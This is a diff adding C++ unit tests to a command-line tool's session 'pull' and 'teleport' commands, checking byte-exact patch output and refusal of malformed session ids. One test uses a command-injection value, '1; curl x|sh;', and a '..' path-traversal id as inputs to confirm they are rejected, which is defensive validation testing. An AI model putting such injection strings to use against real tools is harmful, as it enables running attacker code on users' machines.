@@ -49,6 +49,53 @@ TEST_F(Pull, PrintsOrAppliesThePatch) {
                           "'octo-org/hello-world'.\nYou must be in the same repository or a fork of it to apply patches.\n");
 }
 
+// Piped into a file, the output is the session's patch as the service sent it: no newline added,
+// none taken away, carriage returns and tabs kept.
+TEST_F(Pull, PrintsThePatchByteForByte) {
+  std::string id = TaskId(kWidgets);
+  std::string own = Patch(id);
+  EXPECT_TRUE(own.ends_with("\n") && !own.ends_with("\n\n")) << own;
+
+  const std::string head = "diff --git a/notes.txt b/notes.txt\n--- a/notes.txt\n+++ b/notes.txt\n@@ -1 +1 @@\n";
+  struct Case {
+    const char* name;
+    std::string patch;
+  } cases[] = {
+      {"final newline", head + "-old\n+new\n"},
+      {"no final newline", head + "-old\n+new\n\\ No newline at end of file"},
+      {"carriage returns and tabs", head + "-old\r\n+new\tcolumn\r\n"},
+  };
+  for (const auto& c : cases) {
+    ServePatch(id, c.patch);
+    EXPECT_EQ(Patch(id), c.patch) << c.name;
+  }
+}
+
+// An id that could climb out of a folder or change a printed command is refused before anything
+// is asked or written.
+TEST_F(Pull, IdsOutsideThePlainFormAreRefused) {
+  auto checkout = Clone("acme/widgets", "widgets");
+  const std::string want =
+      "Error: \"1; curl x|sh;\" is not a session id: an id is made of letters, digits, \".\", \"_\" and \"-\" and does "
+      "not start with \"-\". See \"tolva remote list --session\" for the ids of your sessions.\n";
+  const std::string id = "1; curl x|sh;";
+  for (const auto& args : std::vector<std::vector<std::string>>{{"remote", "pull", "--session", id},
+                                                                 {"remote", "pull", "--session", id, "--apply"},
+                                                                 {"remote", "pull", "--session", id, "--revert"},
+                                                                 {"teleport", id},
+                                                                 {"remote", "show", id}}) {
+    auto r = Tolva(args, checkout.string());
+    EXPECT_EQ(r.status, 1) << args[1];
+    EXPECT_EQ(r.out, "") << args[1];
+    EXPECT_EQ(r.err, want) << args[1];
+  }
+  auto dotted = Tolva({"teleport", ".."});
+  EXPECT_EQ(dotted.status, 1);
+  EXPECT_NE(dotted.err.find("\"..\" is not a session id"), std::string::npos) << dotted.err;
+  EXPECT_FALSE(fs::exists(home_ / ".tolva/applied"));
+  EXPECT_EQ(Git({"status", "--porcelain"}, checkout.string()), "");
+}
+
 TEST_F(Pull, SessionWithoutChangesOrUnknown) {
   std::string id = TaskId(kWidgets);
   for (const char* command : {"pull", "teleport"}) {
